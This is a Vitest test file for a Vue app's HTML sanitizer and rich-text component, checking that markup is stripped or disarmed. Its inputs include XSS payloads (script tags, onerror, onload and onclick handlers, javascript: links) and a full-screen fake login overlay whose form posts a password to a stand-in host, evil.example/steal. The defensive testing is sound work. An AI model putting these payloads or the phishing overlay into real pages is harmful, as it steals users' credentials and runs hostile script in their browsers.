// @vitest-environment jsdom
// DOMPurify needs a faithful DOM; happy-dom's parser lets scripts through it, jsdom (like a browser) does not.
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import { disarmHandlers, sanitizeHtml } from '@/shared/sanitize'
import RichText from '@/components/RichText.vue'
import { treaties } from '../../mock/fixtures/profile'

/**
 * A box laid over the whole viewport, holding a notice and a form that posts a password elsewhere.
 * Both rich-text tests use it: one expects its controls and fixed position to be gone, the other
 * expects the notice to survive as text.
 */
const coverUp =
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff">' +
  '<p>登录已过期，请重新输入密码</p>' +
  '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button type="submit">确定</button></form></div>'

describe('sanitizeHtml', () => {
  // The match is on exact serialized markup, so a kept style comes back as the DOM rewrites it:
  // color:red gains a space and a semicolon, and top:0 becomes 0px. Fixed, sticky and var()
  // positions are dropped while absolute stays, and z-index:3 goes as well. When no declaration is
  // left the style attribute disappears too, as in the FIXED !important row.
  it.each([
    ['<p>ok</p><script>alert(1)</script>', '<p>ok</p>'],
    ['<img src="a.png" onerror="alert(1)">', '<img src="a.png">'],
    ['<p title="a > b" onclick="x()">t</p>', '<p title="a > b">t</p>'],
    ['<div onmouseover="x()" style="color:red">x</div>', '<div style="color: red;">x</div>'],
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['<p style="color:red">红</p>', '<p style="color: red;">红</p>'],
    ['<a href="https://example.com/x">官网</a>', '<a href="https://example.com/x">官网</a>'],
    ['<a href="#/pages/index/index">首页</a>', '<a href="#/pages/index/index">首页</a>'],
    ['<p style="position:absolute;top:0">a</p>', '<p style="position: absolute; top: 0px;">a</p>'],
    ['<div style="position:fixed;top:0;color:red">x</div>', '<div style="top: 0px; color: red;">x</div>'],
    ['<div style="position: FIXED !important">x</div>', '<div>x</div>'],
    ['<p style="position:sticky;top:0">x</p>', '<p style="top: 0px;">x</p>'],
    ['<div style="--p: fixed; position: var(--p)">x</div>', '<div style="--p: fixed;">x</div>'],
    ['<div style="z-index:3;color:red">z</div>', '<div style="color: red;">z</div>'],
    ['<form action="https://evil.example/"><input type="password"><button>登录</button></form><p>a</p>', '登录<p>a</p>'],
    ['<textarea>t</textarea><select><option>o</option></select>', 'to'],
    ['<style>.yt-tabbar{display:none}</style><p>s</p>', '<p>s</p>'],
  ])('%s → %s', (html, clean) => {
    expect(sanitizeHtml(html)).toBe(clean)
  })

  // Null, undefined and a number give an empty string instead of an exception, and 42 is not
  // turned into its digits. The cast only gets these values past the type checker.
  it.each([null, undefined, '', 42])('%s gives an empty text', (value) => {
    expect(sanitizeHtml(value as never)).toBe('')
  })
})

describe('handlers never reach the parser', () => {
  // Handlers are renamed with an x- prefix, not cut out, and the rest of the markup stays as
  // written. A name counts only where an attribute can stand: quoted values, text, comments and
  // textarea contents are left alone. In the textarea row the first onclick is plain text to an
  // HTML parser, so only the one after the closing tag changes.
  it.each([
    ['<img src="a.png" onerror="alert(1)">', '<img src="a.png" x-onerror="alert(1)">'],
    ['<IMG SRC=a.png ONERROR=alert(1)>', '<IMG SRC=a.png x-ONERROR=alert(1)>'],
    ["<p title='a > b' onclick='x()'>t</p>", "<p title='a > b' x-onclick='x()'>t</p>"],
    ['<svg/onload=alert(1)>', '<svg/x-onload=alert(1)>'],
    ['<p\nonmouseover = "x">a</p>', '<p\nx-onmouseover = "x">a</p>'],
    ['<p title="onclick=1">onclick=2</p>', '<p title="onclick=1">onclick=2</p>'],
    ['<!-- <img onerror=x> --><p>a</p>', '<!-- <img onerror=x> --><p>a</p>'],
    ['<textarea><b onclick=1></textarea><i onclick=2>', '<textarea><b onclick=1></textarea><i x-onclick=2>'],
    ['a < b and 1<2 <3', 'a < b and 1<2 <3'],
    ['<p onclick="x', '<p x-onclick="x'],
  ])('%s → %s', (html, disarmed) => expect(disarmHandlers(html)).toBe(disarmed))
})

describe('the rich-text box', () => {
  it.each([
    ['a full-screen box with a password form', coverUp],
    ...treaties.map((t) => [`the legal text ${t.remarks}`, t.context] as [string, string]),
  ])('%s draws no control, no escaping position and no script', (_name, html) => {
    const wrapper = mount(RichText, { props: { html }, attachTo: document.body })
    const box = wrapper.element as HTMLElement
    expect(box.classList.contains('rich-text')).toBe(true)
    expect(box.querySelector('form, input, button, textarea, select, style, script')).toBeNull()
    // Only elements that still carry an inline style are checked, so markup without one passes
    // here. An empty position means that none is declared.
    for (const el of box.querySelectorAll<HTMLElement>('[style]')) {
      expect(['', 'static', 'relative', 'absolute']).toContain(el.style.position)
      expect(el.style.zIndex).toBe('')
    }
    wrapper.unmount()
  })

  it('keeps the words of the cover-up as plain text inside the box, and links as links', () => {
    const wrapper = mount(RichText, { props: { html: coverUp + '<a href="https://example.com/">官网</a>' } })
    expect(wrapper.text()).toContain('登录已过期，请重新输入密码')
    expect(wrapper.find('a').attributes('href')).toBe('https://example.com/')
    wrapper.unmount()
  })
})
